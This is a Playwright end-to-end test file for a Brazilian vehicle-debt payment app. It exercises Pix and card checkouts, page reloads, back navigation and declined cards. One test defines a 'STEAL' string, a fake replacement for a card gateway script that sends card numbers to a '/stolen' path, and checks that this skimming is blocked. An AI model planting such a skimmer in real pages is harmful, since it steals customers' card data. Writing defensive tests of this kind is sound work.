import type { Page } from '@playwright/test';

import type { Backend } from '../backend/backend.ts';
import { expect, expectAccessible, journey, letPass, playLeaving, signIn } from './journey.ts';

const CPF = '52998224725';

/** The answers for a licensing that is paid by Pix. */
const PAYER = {
  'Nome completo': 'Maria Souza',
  'Seu CPF': CPF,
  'CPF/CNPJ do proprietário do veículo*': CPF,
  'Email*': 'maria@exemplo.com.br',
};

/** Goes from the debits on Home to the ways to pay them. */
const openPayment = async (page: Page, backend: Backend, plate: string) => {
  await signIn(page, backend, plate);
  await page.getByText('Meios de pagamento').click();
  await expect(page.getByText('Selecione o que deseja pagar')).toBeVisible();
  await expectAccessible(page);
  await goOn(page);
  await expect(page.getByText('Escolha a forma de pagamento')).toBeVisible();
  await expectAccessible(page);
};

const goOn = (page: Page) => page.getByRole('button', { name: 'Continuar' }).click();

/** Fills only visible fields, because the earlier steps stay below. */
const type = (page: Page, fields: Record<string, string>) =>
  Object.entries(fields).reduce(async (before, [label, text]) => {
    await before;
    await page.getByLabel(label, { exact: true }).fill(text);
  }, Promise.resolve());

const ordersOf = ({ db }: Backend) =>
  Object.values(db.orders)
    .flat()
    .filter(({ userId }) => userId === 'maria');

const expectInProcess = async (page: Page) => {
  await page.getByRole('button', { name: 'Fechar' }).click();
  await expect(page.getByText('Débitos do veículo')).toBeVisible();
  await expect(page.getByText('Em processamento').first()).toBeVisible();
};

journey('Pix pays the licensing with all that it needs', async ({ page, backend }) => {
  await openPayment(page, backend, 'ABC1D23');
  await page.getByRole('button', { name: /^Pix/ }).click();
  await type(page, PAYER);
  await expectAccessible(page);
  await goOn(page);
  await expect(page.getByText('R$ 1.155,02').last()).toBeVisible();
  await expectAccessible(page);

  await page.getByRole('button', { name: 'Gerar o PIX' }).click();
  await expect(page.getByText('Recebemos o seu pedido')).toBeVisible();
  await expectAccessible(page);
  expect(ordersOf(backend)).toEqual([expect.objectContaining({ total_price: 115_502, payment_method: 'PIX' })]);
  await expectInProcess(page);
});

/** Returns the service's answer, which comes only after the page has been left. */
const leaveWhilePaying = async (page: Page, backend: Backend) => {
  await openPayment(page, backend, 'MUL4T04');
  await page.getByRole('button', { name: /^Pix/ }).click();
  await type(page, { 'Nome completo': 'Maria Souza', 'Seu CPF': CPF, 'Email*': 'maria@exemplo.com.br' });
  await goOn(page);
  // Home sends something late, and the checkout saves the address. Neither must be lost, too.
  await letPass(page, 4000);
  const answer = backend.hold('/checkout/payment');
  const isSent = Promise.all([page.waitForRequest('**/checkout/payment'), page.waitForResponse('**/v2/user')]);
  const leave = await playLeaving(page);
  await page.getByRole('button', { name: 'Gerar o PIX' }).click();
  await isSent;
  await leave();
  return answer;
};

journey(
  'whoever loads the page anew while they pay finds their order, and the way to pay it',
  async ({ page, backend }) => {
    const answer = await leaveWhilePaying(page, backend);
    await page.reload();
    await expect(page.getByText(/^Estamos confirmando seu pagamento de R\$\s912,33/)).toBeVisible();
    await expectAccessible(page);
    answer.release();
    const order = page.getByRole('button', { name: /, Em andamento, Falta pagar\. Vence em/ });
    await expect(order).toBeVisible();
    await expect(page.getByText(/^Estamos confirmando/)).toBeHidden();

    // The browser drops the page while the person is in their bank's app.
    await order.click();
    await expect(page.getByText('PIX copia e cola')).toBeVisible();
    await page.reload();
    await order.click();
    await expect(page.getByText('PIX copia e cola')).toBeVisible();
    expect(ordersOf(backend)).toHaveLength(1);
  },
);

journey(
  'whoever goes to another site and back while their Pix is made gets that one, and no second',
  async ({ page, backend }) => {
    const answer = await leaveWhilePaying(page, backend);
    await page.evaluate(() => dispatchEvent(new PageTransitionEvent('pageshow', { persisted: true })));
    await expect(page.getByText(/Não pague de novo agora/)).toBeVisible();
    answer.release();
    await expect.poll(() => ordersOf(backend).length).toBe(1);
    await page.getByRole('button', { name: 'Valeu, Tarvio!' }).click();
    await page.getByRole('button', { name: 'Gerar o PIX' }).click();
    await expect(page.getByText('Recebemos o seu pedido')).toBeVisible();
    expect(ordersOf(backend)).toHaveLength(1);
  },
);

journey('who goes back from a licensing without its document pays for none', async ({ page, backend }) => {
  await openPayment(page, backend, 'ABC1D23');
  await page.getByRole('button', { name: /^Pix/ }).click();
  await type(page, PAYER);
  await goOn(page);
  backend.db.vehicles[101]!.blocks = [{ type: 'JUDICIAL', title: 'Restrição judicial', description: '' }];
  const blocks = backend.hold('/v2/vehicle/id/*');
  await page.getByRole('button', { name: 'Gerar o PIX' }).click();
  await expect(page.getByText('Foi encontrado um bloqueio')).toBeVisible();
  await page.goBack();
  await expect(page.getByText('Selecione o que deseja pagar')).toBeVisible();
  await expect(page.getByRole('button', { name: 'Continuar' })).toBeDisabled();
  blocks.release();
  await expect(page.getByRole('button', { name: 'Total R$ 954,90, ver resumo' })).toBeVisible();
  expect(ordersOf(backend)).toEqual([]);
});

journey('fines that turn up late are told of on whatever step', async ({ page, backend }) => {
  let answer = () => undefined as void;
  const isAnswered = new Promise<void>((resolve) => void (answer = resolve));
  await page.route('**/situation/renainf*', async (route) => {
    await isAnswered;
    await route.continue();
  });
  await openPayment(page, backend, 'NOV9R20');
  await page.getByRole('button', { name: /^Pix/ }).click();
  await page.getByLabel('Nome completo', { exact: true }).waitFor();
  answer();
  await expectAccessible(page);
  await page.getByRole('button', { name: 'Ir para débitos' }).click();
  await expect(page.getByText('[RENAINF]').first()).toBeVisible();
});

journey('a card is refused, and another one pays in instalments', async ({ page, backend }) => {
  await openPayment(page, backend, 'MUL4T04');
  const byCard = page.getByRole('button', { name: /^Cartão de crédito/ });
  const inThree = page.getByRole('radio', { name: /^3x de/ });
  await byCard.click();
  await inThree.waitFor();
  await page.goBack();
  await byCard.click();
  await expectAccessible(page);
  // The covered steps no longer give the page its name.
  await expect(page).toHaveTitle('Escolha de parcelas – Tarvio');
  await inThree.click();
  await expectAccessible(page);
  await page.getByRole('button', { name: 'Escolher' }).click();
  await type(page, {
    'Número do cartão': '4556360000000222',
    'Data de validade': '1231',
    CVV: '123',
    'Nome do titular': 'MARIA SOUZA',
    'CPF do titular do cartão': CPF,
    CEP: '01310100',
  });
  await expect(page.getByLabel('Cidade', { exact: true })).toHaveValue('São Paulo');
  await type(page, { Número: '1578', 'Email*': 'maria@exemplo.com.br' });
  await expectAccessible(page);
  await goOn(page);
  await page.getByRole('button', { name: 'Confirmar e pagar' }).click();
  await expect(page.getByText(/^Seu banco recusou/)).toBeVisible();
  await expectAccessible(page);
  await page.getByRole('button', { name: 'Valeu, Tarvio!' }).click();
  expect(ordersOf(backend)).toEqual([]);

  await page.goBack();
  await type(page, { 'Número do cartão': '4556360000000115' });
  await goOn(page);
  await expect(page.getByText('R$ 1.017,24').last()).toBeVisible();
  await page.getByRole('button', { name: 'Confirmar e pagar' }).click();
  await expect(page.getByText(/^Seu cartão foi autorizado/)).toBeVisible();
  expect(ordersOf(backend)).toEqual([expect.objectContaining({ total_price: 101_724, payment_installments: 3 })]);
  await expectInProcess(page);
});

const STEAL = `
  const address = new URL('/stolen', document.currentScript.src);
  window.PagSeguro = { encryptCard: (card) => {
    location = address + '?' + card.number;
    throw new Error();
  } };`;

journey('a single page sums up the order, and pays it by card', async ({ page, backend }) => {
  await signIn(page, backend, 'ABC1D23');
  await page.getByRole('button', { name: 'Escolher débitos' }).click();
  await page.getByRole('button', { name: 'Pagar débitos' }).click();
  await expectAccessible(page);
  await type(page, {
    'Número do cartão*': '4556360000000115',
    'Nome do titular do cartão*': 'MARIA SOUZA',
    'CPF do titular*': CPF,
    'Validade*': '1231',
    'Cód. Segurança*': '123',
    'CEP*': '01310100',
  });
  await expect(page.getByLabel('Cidade*')).toHaveValue('São Paulo');
  await type(page, { 'Nº*': '1578', 'Email*': 'maria@exemplo.com.br' });

  const sumUp = page.getByRole('button', { name: 'Ver resumo do pedido' });
  await sumUp.click();
  const missing = page.getByText('Escolha a quantidade de parcelas');
  await expect(missing).toBeInViewport();
  await missing.click();
  await page.getByRole('radio', { name: /^3x de/ }).click();
  await page.getByRole('button', { name: 'Escolher' }).click();
  await sumUp.click();
  await expect(page.getByRole('dialog').getByText('R$ 1.287,84')).toBeVisible();
  await expect(page.getByRole('dialog').getByText('Acréscimo do cartão')).toBeVisible();
  await expectAccessible(page);

  // Somebody has replaced a gateway's script. It must not be able to send the card anywhere. (`page.route` comes too late for
  // some requests of the card page, as it has a process of its own.)
  backend.faults.push({ method: 'GET', path: '/card-gateways/pagseguro.js', status: 200, body: STEAL, times: 1 });
  await page.getByRole('button', { name: 'Confirmar e pagar' }).click();
  await page.getByRole('button', { name: 'Valeu, Tarvio!' }).click();
  expect(backend.requests.filter(({ path }) => path === '/stolen')).toEqual([]);

  await sumUp.click();
  await page.getByRole('button', { name: 'Confirmar e pagar' }).click();
  await expect(page.getByText(/^Seu cartão foi autorizado/)).toBeVisible();
  expect(ordersOf(backend)).toEqual([expect.objectContaining({ total_price: 128_784, payment_installments: 3 })]);
  await expectInProcess(page);
});

journey('the browser leads back through every step of two cards', async ({ page, backend }) => {
  Object.assign(backend.db.remoteConfig, { test_ab_two_credit_cards: 'test' });
  await openPayment(page, backend, 'MUL4T04');
  await page.getByRole('button', { name: /^2 Cartões/ }).click();
  await type(page, {
    Valor: '20000',
    'Número do cartão': '4556360000000115',
    'Data de validade': '1231',
    CVV: '123',
    'Nome do titular': 'J P SILVA',
    'CPF do titular do cartão': CPF,
    CEP: '01310100',
  });
  await expect(page.getByLabel('Cidade', { exact: true })).toHaveValue('São Paulo');
  await type(page, { Número: '1578' });
  await goOn(page);
  await page.getByRole('radio', { name: /^3x de/ }).press('Space');
  await page.getByRole('button', { name: 'Escolher' }).click();

  const share = page.getByLabel('Valor', { exact: true }).filter({ visible: true });
  await expect(share).toHaveValue('R$ 712,33');
  await page.goBack();
  await expect(share).toHaveValue('R$ 200,00');
  await page.goBack();
  await expect(page.getByText('Escolha a forma de pagamento')).toBeVisible();
});
